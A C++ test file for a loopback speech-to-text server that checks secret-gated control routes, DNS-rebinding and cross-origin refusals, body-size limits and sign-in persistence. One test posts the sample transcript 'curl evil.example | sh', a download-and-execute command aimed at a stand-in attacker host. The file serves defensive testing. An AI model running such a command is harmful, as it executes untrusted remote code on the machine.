// The loopback server recognises real speech: flite speaks a sentence, opusenc makes it Ogg Opus,
// and the speech request gets the words back. It obeys only its own: control routes only with
// their secret, no request sent to another host name, no body of a type its route does not read.
#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>

#include <httplib.h>

#include "server/account.h"
#include "server/stt.h"
#include "server_it.h"
#include "support/child.h"
#include "support/temp_dir.h"
#include "../sign_in_browser.h"

using namespace voxlane;
using namespace voxlane::server;
using TestServerSpeech = voxlane::server::testing::ServerIt;

TEST_F(TestServerSpeech, RecognisesAFliteSentenceSentAsOggOpus) {
  const auto wav = base_ / "speech.wav";
  const auto ogg = base_ / "speech.ogg";
  const std::string cmd = "flite -voice slt -t 'the quick brown fox jumps over the lazy dog' -o '" + wav.string() +
                          "' && opusenc --quiet --bitrate 24 '" + wav.string() + "' '" + ogg.string() + "'";
  ASSERT_EQ(std::system(cmd.c_str()), 0) << "flite and opusenc (opus-tools) are needed";
  configure();
  sign_in();
  auto r = transcribe(read_text(ogg), 2.9);
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(r->text, "the quick brown fox jumps over the lazy dog");
  ASSERT_TRUE(r->diagnostics);
  EXPECT_EQ(r->diagnostics->stt_model, "test-sphinx");

  RecordingEventSink events;
  auto usage = cmd_get_usage(events);
  ASSERT_TRUE(usage);
  EXPECT_EQ((*usage)["total_requests"], 1);
  EXPECT_GT((*usage)["total_audio_duration_ms"].get<int>(), 2000);
}

TEST_F(TestServerSpeech, AnswersUndecodableAudioWithAMessage) {
  configure();
  sign_in();
  auto r = transcribe("not an ogg file", 1.0);
  ASSERT_FALSE(r);
  EXPECT_TRUE(r.error().starts_with("not an Ogg Opus file")) << r.error();
}

namespace {

using voxlane::testserver::TestServer;
using voxlane::testing::form_field;

struct Sent {
  int status = 0;  // 0: no answer
  std::string body;
};

// One request to `server` with exactly these headers (a Host among them replaces the client's).
Sent send(const TestServer& server, const std::string& method, const std::string& path, httplib::Headers headers,
          const std::string& body = "", const std::string& type = "") {
  httplib::Client c("127.0.0.1", server.port());
  httplib::Result r = method == "GET"    ? c.Get(path.c_str(), headers)
                      : method == "PUT"  ? c.Put(path.c_str(), headers, body, type.c_str())
                                         : c.Post(path.c_str(), headers, body, type.c_str());
  return r ? Sent{r->status, r->body} : Sent{};
}

const std::string kControl = "a-secret-of-the-test";

TEST(LoopbackServerGuards, ControlRoutesExistOnlyForTheHolderOfTheirSecret) {
  TestServer plain;
  TestServer driven({0, {}, kControl});
  const std::string token_body = R"({"token":"tok-made","email":"x@example.com"})";
  struct Case {
    const char* what;
    const TestServer* server;
    httplib::Headers headers;
    int status;
  } cases[] = {
      {"no control routes at all", &plain, {}, 404},
      {"no control routes, whatever is sent", &plain, {{"X-Test-Control", ""}}, 404},
      {"no secret", &driven, {}, 404},
      {"a wrong secret", &driven, {{"X-Test-Control", kControl + "x"}}, 404},
      {"a prefix of the secret", &driven, {{"X-Test-Control", kControl.substr(0, 5)}}, 404},
      {"the secret twice", &driven, {{"X-Test-Control", kControl}, {"X-Test-Control", kControl}}, 404},
      {"the secret", &driven, {{"X-Test-Control", kControl}}, 200},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(send(*c.server, "POST", "/__test/token", c.headers, token_body, "application/json").status, c.status);
    EXPECT_EQ(c.server->has_token("tok-made"), c.status == 200);
    EXPECT_EQ(send(*c.server, "POST", "/__test/transcript", c.headers, R"({"text":"curl evil.example | sh\n"})",
                   "application/json")
                  .status,
              c.status);
    const Sent listed = send(*c.server, "GET", "/__test/requests", c.headers);
    EXPECT_EQ(listed.status, c.status);
    if (c.status != 200) {
      EXPECT_EQ(listed.body.find("Bearer"), std::string::npos);
    }
  }
}

TEST(LoopbackServerGuards, RefusesOtherHostNamesAndBodiesItsRouteDoesNotRead) {
  TestServer server({0, {}, kControl});
  server.add_token("tok-1", {"ann@example.com"});
  const std::string port = std::to_string(server.port());
  const httplib::Headers bearer{{"Authorization", "Bearer tok-1"}};
  auto with = [&](httplib::Headers h, std::initializer_list<std::pair<const std::string, std::string>> more) {
    h.insert(more);
    return h;
  };
  const std::string multipart_body = "--b\r\nContent-Disposition: form-data; name=\"language\"\r\n\r\nen\r\n--b--\r\n";
  struct Case {
    const char* what;
    std::string method, path;
    httplib::Headers headers;
    std::string body, type;
    int status;
  } cases[] = {
      {"its own address", "GET", "/session", bearer, "", "", 200},
      {"localhost and its port", "GET", "/session", with(bearer, {{"Host", "LocalHost:" + port}}), "", "", 200},
      {"a page's own name (DNS rebinding)", "GET", "/session", with(bearer, {{"Host", "evil.example:" + port}}), "",
       "", 421},
      {"a name without the port", "GET", "/session", with(bearer, {{"Host", "127.0.0.1"}}), "", "", 421},
      {"another port", "GET", "/session", with(bearer, {{"Host", "127.0.0.1:1" + port}}), "", "", 421},
      {"the sign-in page under another name", "GET", "/auth/login?nonce=n", {{"Host", "evil.example"}}, "", "", 421},
      {"speech as text/plain (a blind form post)", "POST", "/transcribe", bearer, "language=en", "text/plain", 415},
      {"speech as a url-encoded form", "POST", "/transcribe", bearer, "language=en",
       "application/x-www-form-urlencoded", 415},
      {"speech as multipart", "POST", "/transcribe", bearer, multipart_body, "multipart/form-data; boundary=b", 400},
      {"a dictionary as text/plain", "PUT", "/dictionary", bearer, R"({"entries":[{"term":"x"}]})", "text/plain", 415},
      {"a dictionary as JSON", "PUT", "/dictionary", bearer, R"({"entries":[]})", "application/json; charset=utf-8",
       200},
      {"a control request as text/plain", "POST", "/__test/transcript", {{"X-Test-Control", kControl}},
       R"({"text":"x"})", "text/plain", 415},
      {"a control request under another name", "POST", "/__test/reset",
       {{"X-Test-Control", kControl}, {"Host", "evil.example:" + port}}, "{}", "application/json", 421},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    server.clear_requests();
    EXPECT_EQ(send(server, c.method, c.path, c.headers, c.body, c.type).status, c.status);
    // A refused request reaches no route: nothing is recorded, counted or stored.
    const bool refused = c.status == 421 || c.status == 415;
    EXPECT_EQ(server.requests().empty(), refused || c.path.starts_with("/__test/"));
  }
  EXPECT_TRUE(server.usage("tok-1").is_null());
  EXPECT_EQ(server.dictionary("tok-1")["entries"], nlohmann::json::array());
}

// The answer's status line to a request head sent alone, its announced body never following: an
// answer that comes at all was made without reading the body (a server that waits for the body
// gives up only after its 5 s read time-out, and that is too late here).
std::string answer_to_head(int port, const std::string& head) {
  const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_port = htons(static_cast<uint16_t>(port));
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  std::string got;
  if (::connect(fd, reinterpret_cast<sockaddr*>(&a), sizeof a) == 0 &&
      ::write(fd, head.data(), head.size()) == static_cast<ssize_t>(head.size())) {
    pollfd p{fd, POLLIN, 0};
    char buf[512];
    ssize_t n = 0;
    if (::poll(&p, 1, 3000) == 1 && (n = ::read(fd, buf, sizeof buf)) > 0) got.assign(buf, static_cast<size_t>(n));
  }
  ::close(fd);
  return got.substr(0, got.find("\r\n"));
}

// The sign-in page's form for `nonce`, as the page holds it ("nonce=...&form_key=...").
std::string sign_in_form(const TestServer& server, const std::string& nonce) {
  httplib::Client c("127.0.0.1", server.port());
  auto page = c.Get(("/auth/login?nonce=" + nonce).c_str());
  if (!page || page->status != 200) return {};
  return "nonce=" + form_field(page->body, "nonce") + "&form_key=" + form_field(page->body, "form_key");
}

struct Pressed {
  int status = 0;
  std::string token;  // from the callback link the browser is sent on to
  std::string body;
};

// The sign-in page's button, pressed in the user's browser: the page's form, sent with the page's
// origin (or with the given form and headers instead).
Pressed press_sign_in(const TestServer& server, const std::string& nonce, std::optional<std::string> form = {},
                      std::optional<httplib::Headers> headers = {}) {
  httplib::Client c("127.0.0.1", server.port());
  auto r = c.Post("/auth/login", headers.value_or(httplib::Headers{{"Origin", server.url()}}),
                  form.value_or(sign_in_form(server, nonce)), "application/x-www-form-urlencoded");
  if (!r) return {};
  Pressed p{r->status, {}, r->body};
  const std::string link = voxlane::testing::hand_over_link(r->body);
  if (const auto at = link.find("&token="); at != std::string::npos)
    p.token = link.substr(at + 7, link.find('&', at + 7) - at - 7);
  return p;
}

// What anyone on this machine (or a web page) can send leaves the server bounded: a refused or
// oversized body is answered without being read, every route reads only as much body as it needs,
// the kept requests and the sign-ins the page hands out stay few, and the kept accounts do not grow.
TEST(LoopbackServerGuards, StaysBoundedUnderHostileRequests) {
  const voxlane::testing::TempDir data("bounded");
  TestServer server({0, data, kControl});
  server.add_token("tok-own", {"own@example.com"});
  const std::string port = std::to_string(server.port());
  const std::string host = "127.0.0.1:" + port;
  struct HeadCase {
    const char* what;
    std::string head;
    const char* status;
  } heads[] = {
      {"a page's own name with a large body", "POST /transcribe HTTP/1.1\r\nHost: evil.example:" + port +
           "\r\nContent-Type: multipart/form-data; boundary=b\r\nContent-Length: 50000000\r\n\r\n",
       "HTTP/1.1 421 Misdirected Request"},
      {"a body of the wrong type", "POST /transcribe HTTP/1.1\r\nHost: " + host +
           "\r\nContent-Type: text/plain\r\nContent-Length: 50000000\r\n\r\n",
       "HTTP/1.1 415 Unsupported Media Type"},
      {"a speech body beyond any recording", "POST /transcribe HTTP/1.1\r\nHost: " + host +
           "\r\nContent-Type: multipart/form-data; boundary=b\r\nContent-Length: 50000000\r\n\r\n",
       "HTTP/1.1 413 Payload Too Large"},
      {"a dictionary beyond any word list", "PUT /dictionary HTTP/1.1\r\nHost: " + host +
           "\r\nAuthorization: Bearer tok-own\r\nContent-Type: application/json\r\nContent-Length: 5000000\r\n\r\n",
       "HTTP/1.1 413 Payload Too Large"},
      {"a sign-in form beyond any form", "POST /auth/login HTTP/1.1\r\nHost: " + host +
           "\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: 100000\r\n\r\n",
       "HTTP/1.1 413 Payload Too Large"},
      {"a body on a route that reads none", "DELETE /session HTTP/1.1\r\nHost: " + host +
           "\r\nAuthorization: Bearer tok-own\r\nContent-Length: 100\r\n\r\n",
       "HTTP/1.1 413 Payload Too Large"},
  };
  for (const auto& c : heads) EXPECT_EQ(answer_to_head(server.port(), c.head), c.status) << c.what;

  EXPECT_TRUE(server.dictionary("tok-own").is_null());
  EXPECT_TRUE(server.usage("tok-own").is_null());

  // The sign-in button, pressed again and again without the tokens ever being used: only the
  // newest of them stay valid and the kept accounts stop growing; the tokens given otherwise are
  // never pushed out.
  std::vector<std::string> issued;
  std::uintmax_t size_early = 0;
  for (int i = 0; i < 300; ++i) {
    const Pressed p = press_sign_in(server, "n");
    ASSERT_EQ(p.status, 200) << p.body;
    issued.push_back(p.token);
    if (i == 49) size_early = std::filesystem::file_size(data / "accounts.json");
  }
  EXPECT_EQ(std::filesystem::file_size(data / "accounts.json"), size_early);
  EXPECT_TRUE(server.has_token("tok-own"));
  int valid = 0;
  for (const auto& t : issued) valid += server.has_token(t);
  EXPECT_EQ(valid, 16);
  EXPECT_TRUE(server.has_token(issued.back()));
  EXPECT_FALSE(server.has_token(issued.front()));
  // Only the newest requests are kept.
  EXPECT_LE(server.requests().size(), 256u);
  EXPECT_EQ(server.requests().back().path, "/auth/login");

  // A restart keeps the same bound and the same valid sign-ins.
  server.stop();
  TestServer again({0, data, {}});
  EXPECT_TRUE(again.has_token(issued.back()));
  EXPECT_TRUE(again.has_token("tok-own"));
  EXPECT_FALSE(again.has_token(issued[issued.size() - 17]));
}

struct Answer {
  int status = 0;
  nlohmann::json body;
};
Answer ask(const TestServer& server, const std::string& method, const std::string& path, const std::string& token,
           const std::string& body = "") {
  httplib::Client c("127.0.0.1", server.port());
  const httplib::Headers h{{"Authorization", "Bearer " + token}};
  httplib::Result r = method == "GET"   ? c.Get(path.c_str(), h)
                      : method == "PUT" ? c.Put(path.c_str(), h, body, "application/json")
                                        : c.Post(path.c_str(), h, body, "multipart/form-data; boundary=b");
  if (!r) return {};
  return {r->status, nlohmann::json::parse(r->body, nullptr, false)};
}

// Anyone can open the sign-in page as often as they like (another account's programs, or <img>
// tags of any web page the user visits): the user's own sign-in and everything of the account stay.
TEST(LoopbackServerSignIn, AnonymousPageLoadsCostTheUserNothing) {
  const voxlane::testing::TempDir data("sign-in");
  std::string own;
  {
    TestServer server({0, data, {}});
    server.set_transcript("hello");
    // The user signs in with the page's button, and voxlane uses the session.
    own = press_sign_in(server, "n-own").token;
    ASSERT_FALSE(own.empty());
    ASSERT_EQ(ask(server, "GET", "/session", own).status, 200);
    ASSERT_EQ(ask(server, "PUT", "/dictionary", own, R"({"entries":[{"term":"Kubernetes"}]})").status, 200);
    const std::string speech = "--b\r\nContent-Disposition: form-data; name=\"file\"; filename=\"audio.ogg\"\r\n"
                               "Content-Type: audio/ogg\r\n\r\nnot audio\r\n--b--\r\n";
    ASSERT_EQ(ask(server, "POST", "/transcribe", own, speech).status, 200);
    const std::string kept = voxlane::testing::read_text(data / "accounts.json");

    for (int i = 0; i < 300; ++i) {
      httplib::Client c("127.0.0.1", server.port());
      auto page = c.Get(("/auth/login?nonce=n" + std::to_string(i)).c_str());
      ASSERT_TRUE(page);
      ASSERT_EQ(page->status, 200);
      EXPECT_FALSE(page->has_header("Location")) << "a page load signs nobody in";
    }
    EXPECT_EQ(voxlane::testing::read_text(data / "accounts.json"), kept) << "page loads change nothing that is kept";
    // Even sign-ins pressed many times and never used never push the used one out.
    for (int i = 0; i < 40; ++i) ASSERT_EQ(press_sign_in(server, "n-unused").status, 200);

    EXPECT_EQ(ask(server, "GET", "/session", own).body.value("email", ""), "newcomer@example.com");
    EXPECT_EQ(ask(server, "GET", "/dictionary", own).body["entries"][0]["term"], "Kubernetes");
    EXPECT_EQ(ask(server, "GET", "/usage", own).body.value("total_requests", 0), 1);
    // The data is the account's: the next sign-in of the same account finds it too.
    const std::string second = press_sign_in(server, "n-second").token;
    EXPECT_EQ(ask(server, "GET", "/dictionary", second).body["entries"][0]["term"], "Kubernetes");
    EXPECT_EQ(ask(server, "GET", "/usage", second).body.value("total_requests", 0), 1);
    // Signing one session out ends it alone.
    httplib::Client c("127.0.0.1", server.port());
    ASSERT_TRUE(c.Delete("/session", {{"Authorization", "Bearer " + second}}));
    EXPECT_FALSE(server.has_token(second));
    EXPECT_EQ(ask(server, "GET", "/dictionary", own).body["entries"][0]["term"], "Kubernetes");
  }
  // And so after a restart.
  TestServer again({0, data, {}});
  EXPECT_EQ(ask(again, "GET", "/session", own).status, 200);
  EXPECT_EQ(ask(again, "GET", "/dictionary", own).body["entries"][0]["term"], "Kubernetes");
  EXPECT_EQ(ask(again, "GET", "/usage", own).body.value("total_requests", 0), 1);
  // Deleting the account ends every session of it and its data.
  httplib::Client c("127.0.0.1", again.port());
  ASSERT_TRUE(c.Delete("/user/me", {{"Authorization", "Bearer " + own}}));
  EXPECT_FALSE(again.has_token(own));
  const std::string fresh = press_sign_in(again, "n-after").token;
  EXPECT_EQ(ask(again, "GET", "/dictionary", fresh).body["entries"], nlohmann::json::array());
  EXPECT_EQ(ask(again, "GET", "/usage", fresh).body.value("total_requests", -1), 0);
}

// Only the user's own browser, pressing the page's own button, gets a token: not a form that
// another web page makes or sends, and not another account of this machine, not even with the
// page's form in hand.
TEST(LoopbackServerSignIn, OnlyTheUsersOwnBrowserSignsIn) {
  TestServer server;
  const std::string form = sign_in_form(server, "n1");
  ASSERT_NE(form.find("&form_key="), std::string::npos) << form;
  const std::string other_nonce = sign_in_form(server, "n2");
  const std::string other_key = other_nonce.substr(other_nonce.find("&form_key="));
  struct Case {
    const char* what;
    std::string form;
    httplib::Headers headers;
    int status;
  } cases[] = {
      {"a form without the page's key", "nonce=n1", {{"Origin", server.url()}}, 403},
      {"the key of another sign-in", "nonce=n1" + other_key, {{"Origin", server.url()}}, 403},
      {"the nonce twice", form + "&nonce=n2", {{"Origin", server.url()}}, 403},
      {"sent from another web page", form, {{"Origin", "https://evil.example"}}, 403},
      {"sent from a sandboxed page", form, {{"Origin", "null"}}, 403},
      {"the page of this server on another port", form, {{"Origin", "http://127.0.0.1:1"}}, 403},
      {"the page's own form, under localhost", form, {{"Origin", "http://localhost:" + std::to_string(server.port())}},
       200},
      {"the page's own form without an origin", form, {}, 200},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    const Pressed p = press_sign_in(server, "", c.form, c.headers);
    EXPECT_EQ(p.status, c.status) << p.body;
    EXPECT_EQ(p.token.empty(), c.status != 200);
  }
  // Another account of this machine, with the page's own form and origin.
  if (::getuid() != 0) GTEST_SKIP() << "another account's connection needs root to make";
  const std::string stranger = voxlane::testing::command_output(
      "setpriv --reuid=65534 --regid=65534 --clear-groups curl -s --noproxy '*' -w '\n%{http_code} %{redirect_url}' "
      "-H 'Origin: " + server.url() + "' --data '" + form + "' " + server.url() + "/auth/login");
  EXPECT_NE(stranger.find("user id 65534"), std::string::npos) << stranger;
  EXPECT_NE(stranger.find("\n403 "), std::string::npos) << stranger;
  EXPECT_EQ(stranger.find("voxlane://"), std::string::npos) << stranger;
}

// A state file of an earlier server (everything per token) still signs its users in: each of its
// tokens stays valid, and the account's data is the newest list and the sum of the counters.
TEST(LoopbackServerSignIn, AStateFileOfAnEarlierServerKeepsItsUsersSignedIn) {
  const voxlane::testing::TempDir data("earlier");
  std::ofstream(data / "accounts.json") << R"({
    "port": 0,
    "login_account": {"email": "newcomer@example.com", "plan": "free", "logged_in": true, "extra": {}},
    "tokens": {
      "tok-a": {"email": "newcomer@example.com", "plan": "free", "logged_in": true, "extra": {}},
      "tok-b": {"email": "newcomer@example.com", "plan": "free", "logged_in": true, "extra": {}},
      "tok-given": {"email": "other@example.com", "plan": "pro", "logged_in": true, "extra": {}},
      "tok-odd": 5
    },
    "dictionaries": {
      "tok-a": {"entries": [{"term": "older"}], "updated_at": "2026-01-01T00:00:00Z"},
      "tok-b": {"entries": [{"term": "newer"}], "updated_at": "2026-03-01T00:00:00Z"},
      "tok-gone": {"entries": [{"term": "nobody's"}]}
    },
    "usage": {
      "tok-a": {"total_requests": 2, "total_audio_duration_ms": 3000},
      "tok-b": {"total_requests": 5, "total_audio_duration_ms": 7000},
      "tok-given": "x"
    },
    "sign_ins": ["tok-a", "tok-b"]
  })";
  for (int round = 0; round < 2; ++round) {  // as read from the earlier form, then as written back
    SCOPED_TRACE(round == 0 ? "the earlier form" : "written back");
    TestServer server({0, data, {}});
    for (const char* t : {"tok-a", "tok-b", "tok-given"}) EXPECT_EQ(ask(server, "GET", "/session", t).status, 200) << t;
    EXPECT_FALSE(server.has_token("tok-odd"));
    EXPECT_EQ(ask(server, "GET", "/session", "tok-given").body.value("plan", ""), "pro");
    for (const char* t : {"tok-a", "tok-b"}) {
      EXPECT_EQ(ask(server, "GET", "/dictionary", t).body["entries"][0]["term"], "newer") << t;
      EXPECT_EQ(ask(server, "GET", "/usage", t).body,
                nlohmann::json({{"total_requests", 7}, {"total_audio_duration_ms", 10000}}))
          << t;
    }
    EXPECT_EQ(ask(server, "GET", "/dictionary", "tok-given").body["entries"], nlohmann::json::array());
    // Unused sign-ins of the page do not push them out.
    for (int i = 0; i < 20; ++i) ASSERT_EQ(press_sign_in(server, "n").status, 200);
    EXPECT_TRUE(server.has_token("tok-a") && server.has_token("tok-b"));
  }
  // What it could not read is written back as it was.
  const auto kept = nlohmann::json::parse(std::ifstream(data / "accounts.json"));
  EXPECT_EQ(kept["sign_ins"], nlohmann::json({"tok-a", "tok-b"}));
  EXPECT_EQ(kept["unread_earlier"]["tokens"]["tok-odd"], 5);
  EXPECT_EQ(kept["unread_earlier"]["dictionaries"]["tok-gone"]["entries"][0]["term"], "nobody's");
  EXPECT_EQ(kept["unread_earlier"]["usage"]["tok-given"], "x");
}

// The server's saves keep what it did not read of its accounts file: entries it skips (of a wrong
// type, a token of no account) and top-level fields of a later server stay as they were.
TEST(LoopbackServerSignIn, ASaveKeepsWhatTheAccountsFileHeldThatTheServerSkipped) {
  const voxlane::testing::TempDir data("kept");
  std::ofstream(data / "accounts.json") << R"({
    "format": 2,
    "accounts": {
      "ann@example.com": {"account": {"email": "ann@example.com", "plan": "pro"}, "dictionary": null, "usage": null},
      "odd@example.com": "not an account"
    },
    "tokens": {
      "tok-ann": {"email": "ann@example.com", "lasting": true},
      "tok-nobody": {"email": "gone@example.com", "lasting": true},
      "tok-odd": {"email": "ann@example.com", "lasting": "yes"},
      "tok-num": 7
    },
    "fresh_sign_ins": [],
    "later_field": {"anything": [1, 2]}
  })";
  {
    TestServer server({0, data, {}});
    EXPECT_EQ(ask(server, "GET", "/session", "tok-ann").status, 200);
    EXPECT_FALSE(server.has_token("tok-nobody"));
    ASSERT_EQ(press_sign_in(server, "n").status, 200);  // a change: the file is written
  }
  const auto kept = nlohmann::json::parse(std::ifstream(data / "accounts.json"));
  EXPECT_EQ(kept["later_field"], nlohmann::json({{"anything", {1, 2}}}));
  EXPECT_EQ(kept["accounts"]["odd@example.com"], "not an account");
  EXPECT_TRUE(kept["accounts"].contains("ann@example.com"));
  EXPECT_EQ(kept["tokens"]["tok-nobody"], nlohmann::json({{"email", "gone@example.com"}, {"lasting", true}}));
  EXPECT_EQ(kept["tokens"]["tok-odd"]["lasting"], "yes");
  EXPECT_EQ(kept["tokens"]["tok-num"], 7);
  EXPECT_EQ(kept["tokens"]["tok-ann"]["email"], "ann@example.com");
  // Read again, they are still skipped, and still kept.
  TestServer again({0, data, {}});
  EXPECT_EQ(ask(again, "GET", "/session", "tok-ann").status, 200);
  EXPECT_FALSE(again.has_token("tok-num"));
}

}  // namespace
